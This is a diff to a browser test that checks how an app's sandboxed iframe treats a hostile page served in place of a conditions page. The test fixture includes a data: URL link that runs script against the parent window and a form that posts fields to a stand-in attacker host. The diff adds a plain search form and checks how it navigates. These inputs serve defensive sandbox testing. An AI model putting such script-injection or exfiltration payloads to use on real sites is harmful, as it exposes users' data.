@@ -50,6 +50,7 @@ const HOSTILE_PAGE = `<!DOCTYPE html><html lang="et"><head><title>Kasutustingimu
 <a id="data" href="data:text/html,<script>parent.__pwned='data'</script>">data</a>
 <a id="own" href="/user_manual.et.html">own</a>
 <form action="${EVIL}/form" method="post"><input name="x" value="1"><button id="send">Send</button></form>
+<form method="get"><input name="q" value="ab c"><button id="find">Find</button></form>
 <pre id="findings"></pre>
 <script>
   var found = {};
@@ -76,8 +77,9 @@ appTest(
     const hits = await evilHost(page);
     const popups: string[] = [];
     page.context().on('page', (opened) => popups.push(opened.url()));
-    await page.route('**/conditions.et.html', (route) =>
-      route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }),
+    await page.route(
+      (url) => url.pathname === '/conditions.et.html',
+      (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }),
     );
     await passCallauth(page);
     const frame = page.frameLocator('iframe');
@@ -112,6 +114,13 @@ appTest(
     });
     assert.equal(calls.length, 1);
     assert.equal(await page.locator('iframe').getAttribute('sandbox'), 'allow-scripts allow-forms');
+
+    // A form without an action goes to its own page with the fields in the query.
+    await frame.locator('#find').click();
+    await page.waitForFunction(() =>
+      document.querySelector('iframe')?.getAttribute('data-url')?.endsWith('?q=ab+c'),
+    );
+    await frame.getByRole('heading', { name: 'Kasutustingimused' }).waitFor();
 
     // A link to another page of the backend is followed inside the view.
     await frame.locator('#own').click();
